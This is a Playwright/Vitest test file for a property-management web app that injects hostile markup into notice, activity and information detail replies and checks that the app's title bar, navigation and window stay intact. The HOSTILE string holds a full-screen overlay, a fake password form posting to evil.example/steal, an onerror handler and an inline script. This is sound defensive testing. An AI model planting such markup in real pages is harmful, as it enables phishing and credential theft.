import { afterAll, beforeAll, describe, expect, it } from 'vitest'
import type { Page, Route } from 'playwright-core'
import { openPhone, signIn, type Phone } from './browser'

const top = (page: Page, route: string) => page.locator(`.page-frame[data-top="true"][data-page="${route}"]`)

const HOSTILE =
  '<style>.van-nav-bar,.page-title-bar{display:none!important}</style>' +
  '<div style="position:fixed;top:0;left:0;width:100vw;height:100vh;z-index:99999;background:#fff;color:#c00">全屏遮罩</div>' +
  '<p style="margin-top:-2000px;transform:translateY(-100%)">上移</p>' +
  '<form action="https://evil.example/steal" method="post"><input name="pwd" type="password" value="x"><button type="submit">请重新输入登录密码</button></form>' +
  '<p style="text-align:center"><strong>正常加粗</strong><br>换行</p>' +
  '<p><a href="https://example.com/more?a=1&b=2">外部链接</a> <a href="#/pages/login">回登录页</a></p>' +
  '<img src="https://example.com/ok.png" alt="好图" width="120" height="60" onerror="window.__hit=1">' +
  '<table><tr><td>单元格</td></tr></table><script>window.__hit=2</script>'

const PIXEL = Buffer.from('iVBORw0KGgoAAAANSUhEUgAAAAEAAAABCAYAAAAfFcSJAAAADUlEQVR42mP8z8BQDwAEhQGAhKmMIQAAAABJRU5ErkJggg==', 'base64')

/** A detail reached from its list, with the server's reply given hostile markup. */
const details = [
  { name: 'notice', list: 'pages/goNoticeDetail/goNoticeDetail', entry: '端午节假期物业服务安排', route: 'pages/goNoticeDetail/noticeDetail', api: /\/steward\/notice\/getNoticeInfo\/\d+$/, spoil: (d: Record<string, unknown>) => (d.content = HOSTILE), rich: true },
  { name: 'activity', list: 'pages/activity/index', entry: '邻里乒乓球友谊赛', route: 'pages/activity/detail', api: /\/steward\/activity\/\d+$/, spoil: (d: Record<string, unknown>) => (d.content = HOSTILE), rich: true },
  { name: 'information', list: 'pages/informationpublic/public', entry: '维修资金使用公示', route: 'pages/informationpublic/detail', api: /\/steward\/information\/\d+$/, spoil: (d: Record<string, unknown>) => (d.title = HOSTILE), rich: false },
]

describe('hostile rich text in the browser', () => {
  let phone: Phone
  const outside: string[] = []
  beforeAll(async () => {
    phone = await openPhone()
    await signIn(phone)
    const { context } = phone
    await context.route(/^https:\/\/(evil\.)?example\.(com|example)\//, (route: Route) => {
      outside.push(route.request().method() + ' ' + route.request().url())
      if (/\.png$/.test(route.request().url())) return route.fulfill({ contentType: 'image/png', body: PIXEL })
      return route.fulfill({ contentType: 'text/html', body: '<p>外部页面</p>' })
    })
    context.on('page', (p) => outside.push('window ' + p.url()))
  })
  afterAll(() => phone?.close())

  it.each(details)('the $name detail keeps the title bar, its box and the app window', async (d) => {
    const { page } = phone
    outside.length = 0
    await page.route(
      (url) => d.api.test(url.pathname),
      async (route) => {
        const res = await route.fetch()
        const json = await res.json()
        d.spoil(json.data)
        await route.fulfill({ response: res, json })
      },
    )
    await page.goto('about:blank')
    await page.goto(`${phone.baseUrl}/#/${d.list}`)
    await top(page, d.list).getByText(d.entry, { exact: true }).first().click()
    const detail = top(page, d.route)
    await detail.waitFor()
    const bar = detail.locator('.page-title-bar')
    await expect.poll(() => bar.isVisible()).toBe(true)
    await page.waitForTimeout(400)
    await phone.shot(`rich-text-${d.name}`)

    // what is on screen at the title bar, the corners and the foot is the app's, not the content's
    const box = await bar.boundingBox()
    const probes = [
      [box!.x + box!.width / 2, box!.y + box!.height / 2],
      [box!.x + 20, box!.y + box!.height / 2],
      [2, 2],
      [388, 842],
      [195, 840],
    ]
    for (const [x, y] of probes) {
      const where = await page.evaluate(([px, py]) => {
        const el = document.elementFromPoint(px, py)
        return { inContent: !!el?.closest('.rich-text'), inBar: !!el?.closest('.page-title-bar') }
      }, [x, y])
      expect(where.inContent).toBe(false)
      if (y < box!.y + box!.height) expect(where.inBar).toBe(true)
    }
    expect(await page.locator('.page-frame form, .page-frame input[name="pwd"], .page-frame style').count()).toBe(0)
    expect(await page.evaluate(() => (window as unknown as { __hit?: number }).__hit)).toBeUndefined()

    if (d.rich) {
      const content = detail.locator('.rich-text')
      // ordinary formatting shows
      await expect.poll(() => content.locator('strong').textContent()).toBe('正常加粗')
      expect(await content.locator('p[style]').last().evaluate((p) => getComputedStyle(p).textAlign)).toBe('center')
      expect(await content.locator('td').textContent()).toBe('单元格')
      await expect.poll(() => content.locator('img').evaluate((i: HTMLImageElement) => i.complete && i.naturalWidth > 0)).toBe(true)
      // a hash link would steer the app: it stays text
      await content.getByText('回登录页').click()
      await page.waitForTimeout(300)
      expect(await detail.isVisible()).toBe(true)
      // a web link opens in the app's web view, the app's window stays
      await content.getByText('外部链接').click()
      const view = top(page, 'pages/webView')
      await view.waitFor()
      expect(await view.locator('iframe').getAttribute('src')).toBe('https://example.com/more?a=1&b=2')
      expect(new URL(page.url()).origin).toBe(phone.baseUrl)
      await view.locator('.page-title-bar .van-nav-bar__left').click()
      await detail.waitFor()
    }
    // the back arrow still answers
    await bar.locator('.van-nav-bar__left').click()
    await top(page, d.list).waitFor()
    expect(outside.filter((o) => !/^GET https:\/\/example\.com\//.test(o))).toEqual([])
    await page.unroute((url) => d.api.test(url.pathname))
  })
})
